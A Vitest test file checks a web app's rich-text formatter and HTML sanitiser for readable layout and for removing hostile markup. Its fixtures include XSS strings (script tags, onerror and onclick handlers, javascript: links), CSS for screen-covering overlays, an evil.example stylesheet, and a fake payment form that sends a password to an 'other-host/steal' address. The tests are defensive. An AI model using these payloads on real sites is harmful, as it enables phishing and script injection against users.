// @vitest-environment jsdom
// (happy-dom's tree walker lets DOMPurify miss nodes; jsdom sanitises as browsers do)
import { describe, expect, it } from 'vitest'
import { formatRichText, richText } from '@/utils/rich-text'

/**
 * Expected openings without the closing bracket, because the attributes a tag keeps follow the
 * inserted style.
 */
const IMG = '<img style="max-width:100%;height:auto;display:block;margin:0px auto;"'
const P = '<p style="font-size: 1.3rem;margin-bottom: 10px;"'

describe('formatRichText', () => {
  it.each([
    ['a bare paragraph gets the reading style', '<p>你好</p>', `${P}>你好</p>`],
    ['an image loses its own size and style', '<img src="a.png" width="600" height=\'400\' style="border:1px">', `${IMG} src="a.png">`],
    ['an upper-case image tag is found too', '<IMG SRC="a.png" WIDTH="600">', `${IMG} SRC="a.png">`],
    ['a width declaration becomes max-width', '<div style="width:300px;color:red">x</div>', '<div style="max-width:100%;color:red">x</div>'],
    ['a final width without ";" is capped as well', '<div style="color:red;width:300px">x</div>', '<div style="color:red;max-width:100%">x</div>'],
    // in HTML the first of two style attributes wins: the editor's rules follow the inserted ones in one
    ['a paragraph keeps its own style behind the inserted one', '<p style="color:red">x</p>', '<p style="font-size: 1.3rem;margin-bottom: 10px;color:red">x</p>'],
  ])('%s', (_case, html, expected) => expect(formatRichText(html)).toBe(expected))

  it('takes a missing body as empty', () => expect(formatRichText(undefined)).toBe(''))
})

/**
 * Parsing the result into a detached element lets the tests ask what a browser would build from
 * it, rather than match strings.
 */
const fragment = (html: string) => {
  const box = document.createElement('div')
  box.innerHTML = richText(html)
  return box
}

describe('richText', () => {
  it('drops scripts, event attributes and javascript: links after fitting the text', () => {
    const html = richText('<p onclick="steal()">正文</p><script>alert(1)</script><a href="javascript:alert(2)">链接</a><img src="x.png" onerror="boom()">')
    // The whole output is searched, so neither the tags nor the attribute names may remain, even
    // as plain text. The checks below make sure the fitting styles survive the cleaning.
    expect(html).not.toMatch(/script|onclick|onerror|javascript:/i)
    expect(html).toContain('正文')
    expect(html).toContain('font-size: 1.3rem')
    expect(html).toMatch(/max-width: ?100%/)
  })

  // each of these restyles or covers the screens around the block
  it.each([
    ['a style sheet after the text', '<p>正文</p><style>.title-bar{display:none}</style>', 'style'],
    ['a linked style sheet', '<p>正文</p><link rel="stylesheet" href="https://evil.example/a.css">', 'link'],
    ['an open dialog', '<p>正文</p><dialog open>假按钮</dialog>', 'dialog'],
    ["the app's own classes and ids", '<p>正文</p><div class="van-overlay" id="app">假按钮</div>', '[class], [id]'],
  ])('drops %s', (_, html, selector) => {
    const box = fragment(html)
    expect(box.querySelector(selector)).toBeNull()
    expect(box.textContent).toContain('正文')
  })

  // Each style ends in color: red, so a row passes only if the unwanted declarations go one by one
  // and the rest of the attribute stays.
  it.each([
    ['a fixed layer over the screen', 'position: fixed; inset: 0; z-index: 9999; color: red', /position|inset|top|z-index/],
    ['a block pulled over its neighbours', 'margin-top: -300px; text-indent: -9999px; color: red', /-300|-9999/],
    ['a moved or shadowed block', 'transform: translateY(-200px); box-shadow: 0 0 0 9999px red; outline: 9999px solid red; color: red', /transform|shadow|outline/],
    ['a picture fetched by the style', 'background: url(https://evil.example/p.png); border-image: url(x) 30; color: red', /url|image/],
  ])('keeps the text but not %s', (_, style, dropped) => {
    // a style text met again, in the same article or the next, is cleaned the same
    const block = `<div style="${style}">正文</div>`
    // The first call holds the block twice and the second call once, giving three divs. All must
    // come out alike, so no state kept between matches or calls may let a repeated style through.
    const divs = [fragment(block + block), fragment(block)].flatMap((box) => [...box.querySelectorAll('div')])
    expect(divs).toHaveLength(3)
    for (const p of divs) {
      // The raw attribute is read here because the parsed style object would hide declarations
      // that the DOM implementation does not understand.
      expect(p.getAttribute('style')).not.toMatch(dropped)
      expect(p.style.color).toBe('red')
      expect(p.textContent).toBe('正文')
    }
  })

  it("keeps the editor's text styles and its own fitting of pictures and paragraphs", () => {
    const box = fragment('<p>段落</p><div style="text-align: center; font-weight: bold; width: 300px; margin: 0 auto; padding: 4px; border: 1px solid #ccc">居中</div><img src="x.png" width="900">')
    expect(box.querySelector('p')!.style.fontSize).toBe('1.3rem')
    const div = box.querySelector('div')!
    expect([div.style.textAlign, div.style.fontWeight, div.style.maxWidth, div.style.marginLeft, div.style.padding]).toEqual(['center', 'bold', '100%', 'auto', '4px'])
    const img = box.querySelector('img')!
    expect([img.style.maxWidth, img.style.display, img.hasAttribute('width')]).toEqual(['100%', 'block', false])
  })
})

describe('formatRichText keeps what the editor set', () => {
  const ICON = (width: string) => `<img style="width:${width};max-width:100%;height:auto;"`
  it.each([
    ['an own style in single quotes, with double ones inside', `<p style='font-family:"Kai"'>x</p>`, '<p style="font-size: 1.3rem;margin-bottom: 10px;font-family:&quot;Kai&quot;">x</p>'],
    ['an own style beside other attributes', '<p class="c" style="text-align:center">x</p>', '<p style="font-size: 1.3rem;margin-bottom: 10px;text-align:center" class="c">x</p>'],
    ['tags that only begin with p', '<pre>x</pre><picture></picture>', '<pre>x</pre><picture></picture>'],
    ['an icon sized by its attributes', '<img src="i.png" width="20" height="20">', `${ICON('20px')} src="i.png">`],
    ['an icon sized by its style', '<img style="width: 24px; height: 24px" src="i.png">', `${ICON('24px')} src="i.png">`],
    ['a picture of half the width', '<img width=\'50%\' src="a.png">', `${ICON('50%')} src="a.png">`],
    ['a picture wider than the screen', '<img width="640" src="a.png">', `${IMG} src="a.png">`],
    ['a cap and a border width', '<div style="max-width:500px;border-width:1px;width:640px">x</div>', '<div style="max-width:500px;border-width:1px;max-width:100%">x</div>'],
    ['a least width', '<table style="min-width:640px;color:red">', '<table style="max-width:100%;color:red">'],
    ['a width in single quotes', "<div style='width:640px'>x</div>", "<div style='max-width:100%'>x</div>"],
  ])('%s', (_case, html, expected) => expect(formatRichText(html)).toBe(expected))
})

describe('richText: what leaves the block', () => {
  it('keeps no form: its fields, buttons and targets go, their text stays', () => {
    const box = fragment(
      '<form action="https://other-host/steal" method="post">支付密码<input type="password" name="pay_password"><button formaction="https://other-host/b">确认</button><textarea>备注</textarea><select><option>一</option></select><fieldset><output>0</output></fieldset><datalist><option>二</option></datalist></form>',
    )
    expect(box.querySelector('form, input, button, textarea, select, option, fieldset, output, datalist, [action], [formaction]')).toBeNull()
    expect(box.textContent).toContain('支付密码')
    expect(box.textContent).toContain('确认')
  })

  it('marks every link for the app’s link rule, and a link keeps the look of its text only', () => {
    const box = fragment(
      '<a href="/pages/user/configure/help">帮助</a><a href="https://example.com/a" style="display:block; height:300vh; font-size:300vh; line-height:300vh; padding:100vh; color:red">官网</a><a href="#top">顶部</a><a>无址</a>',
    )
    const links = [...box.querySelectorAll('a')]
    expect(links.map((a) => a.hasAttribute('data-server-link'))).toEqual([true, true, true, false])
    expect(links[1].getAttribute('style')).toBe('color: red;')
  })

  it.each([
    ['a sum with a minus', 'margin-top: calc(1em - 66px); color: red', /calc/],
    ['a sum far up', 'margin-top: calc(1em - 3000px); color: red', /calc/],
    ['a smallest of two with a minus', 'margin-left: max(0px, 1em - 300px); color: red', /max\(/],
    ['a huge lift', 'vertical-align: 3000px; color: red', /vertical-align/],
    ['a huge lift in percent', 'vertical-align: 5000%; color: red', /vertical-align/],
  ])('drops %s and keeps the rest', (_case, style, dropped) => {
    const div = fragment(`<div style="${style}">正文</div>`).querySelector('div')!
    expect(div.getAttribute('style') ?? '').not.toMatch(dropped)
    expect(div.style.color).toBe('red')
  })

  it('keeps a sum without a minus and a named lift', () => {
    const span = fragment('<span style="padding-left: calc(1em + 2px); vertical-align: middle">字</span>').querySelector('span')!
    expect([span.style.paddingLeft, span.style.verticalAlign]).toEqual(['calc(1em + 2px)', 'middle'])
  })

  it.each([
    ['plain addresses', 'b.png 1x, https://example.com/c.png 2x', true],
    ['a script address among them', 'b.png 1x, javascript:alert(1) 2x', false],
  ])('holds srcset to the rule of src: %s', (_case, srcset, kept) => {
    const img = fragment(`<img src="a.png" srcset="${srcset}">`).querySelector('img')!
    expect(img.hasAttribute('srcset')).toBe(kept)
    expect(img.getAttribute('src')).toBe('a.png')
  })

  it('lets no sound or film start by itself', () => {
    const box = fragment('<video src="v.mp4" autoplay controls></video><audio src="a.mp3" autoplay></audio>')
    expect(box.querySelector('[autoplay]')).toBeNull()
    expect(box.querySelector('video')!.hasAttribute('controls')).toBe(true)
  })
})

describe('richText: what the editor set survives', () => {
  it('keeps the editor’s paragraph styles after the reading style', () => {
    const p = fragment('<p style="text-align:center;line-height:2;text-indent:2em">正文</p>').querySelector('p')!
    expect([p.style.fontSize, p.style.textAlign, p.style.lineHeight, p.style.textIndent]).toEqual(['1.3rem', 'center', '2', '2em'])
  })

  it('keeps an icon in its sentence at its size', () => {
    const img = fragment('<p>点击<img src="i.png" width="20" height="20">按钮</p>').querySelector('img')!
    expect([img.style.width, img.style.maxWidth, img.style.display]).toEqual(['20px', '100%', ''])
  })

  it('gives lists their numbers and bullets back, the editor’s own style first', () => {
    const box = fragment('<ul><li>一</li></ul><ol type="a"><li>二</li></ol><ol style="list-style-type: lower-roman; padding-left: 10px"><li>三</li></ol><ol><li>四</li></ol>')
    const lists = [...box.querySelectorAll<HTMLElement>('ul, ol')]
    expect(lists.map((l) => l.style.listStyleType)).toEqual(['disc', 'lower-alpha', 'lower-roman', 'decimal'])
    expect(lists.map((l) => l.style.paddingLeft)).toEqual(['2em', '2em', '10px', '2em'])
  })
})
